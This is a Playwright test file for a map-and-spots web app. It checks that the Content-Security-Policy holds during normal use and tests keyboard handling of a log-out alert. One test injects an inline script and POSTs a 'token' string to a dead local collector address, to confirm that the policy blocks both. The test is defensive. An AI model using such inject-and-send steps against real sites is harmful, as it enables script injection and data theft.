import { expect, signInAsDemo, test } from './fixtures';

// The production build's Content-Security-Policy: everything the app does works under it, and a
// script injected into the page can neither run inline nor send data to another address.

const WATCH_VIOLATIONS = `
  window.__cspViolations = [];
  document.addEventListener('securitypolicyviolation', (e) =>
    window.__cspViolations.push(e.violatedDirective + ' ' + e.blockedURI));
`;

type Watched = Window & { __cspViolations: string[]; __inlineRan?: boolean };

test('the app signs in, draws the map and opens a spot without breaking its own policy', async ({ page }) => {
  await page.addInitScript(WATCH_VIOLATIONS);
  await signInAsDemo(page);
  await page.getByTestId('NavBar-Explore').click();
  const input = page.getByTestId('search-bar-input');
  await input.click();
  await input.fill('lake');
  await page.getByTestId('SearcherResults').locator('[data-testid^="SpotCard-"]').first().click();
  await expect(page.getByTestId('SpotModal').getByTestId('photo-counter')).toBeVisible({ timeout: 15_000 });
  await expect(page.locator('.leaflet-container').first()).toBeAttached();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  expect(await page.evaluate(() => (window as unknown as Watched).__cspViolations)).toEqual([]);
});

test('an injected inline script does not run and a foreign address cannot be reached', async ({ page }) => {
  await page.addInitScript(WATCH_VIOLATIONS);
  await page.goto('/');
  await expect(page.getByTestId('ExploreScreen')).toBeVisible({ timeout: 30_000 });
  const outcome = await page.evaluate(async () => {
    const w = window as unknown as Watched;
    const script = document.createElement('script');
    script.textContent = 'window.__inlineRan = true';
    document.head.appendChild(script);
    let sent = true;
    try {
      await fetch('http://127.0.0.1:1/collect', { method: 'POST', body: 'token' });
    } catch {
      sent = false;
    }
    return { inlineRan: w.__inlineRan === true, sent };
  });
  expect(outcome).toEqual({ inlineRan: false, sent: false });
  const violations = await page.evaluate(() => (window as unknown as Watched).__cspViolations);
  expect(violations.some((v) => v.startsWith('script-src'))).toBe(true);
  expect(violations.some((v) => v.startsWith('connect-src') && v.includes('127.0.0.1:1'))).toBe(true);
});

test('the log-out alert works from the keyboard: Escape leaves it, Tab and Enter answer it', async ({
  page,
}) => {
  await signInAsDemo(page);
  await page.getByTestId('NavBar-Profile').click();
  await page.getByTestId('settings').click();
  await page.getByText('Log out', { exact: true }).click();
  const alert = page.getByTestId('Alert');
  await expect(alert.getByRole('button')).toHaveText(['Cancel', 'Log out']);
  await expect(alert.getByRole('button', { name: 'Log out' })).toBeFocused();
  // not cancelable: Escape closes neither the alert nor the settings under it
  await page.keyboard.press('Escape');
  await expect(alert).toBeVisible();
  await expect(page.getByTestId('ConfigModal')).toBeVisible();
  await page.keyboard.press('Shift+Tab');
  await expect(alert.getByRole('button', { name: 'Cancel' })).toBeFocused();
  await page.keyboard.press('Enter');
  await expect(alert).toBeHidden();
  await expect(page.getByTestId('ConfigModal')).toBeVisible();
  await page.getByText('Log out', { exact: true }).click();
  await page.keyboard.press('Enter');
  await expect(page.getByTestId('LoginScreen')).toBeVisible();
});
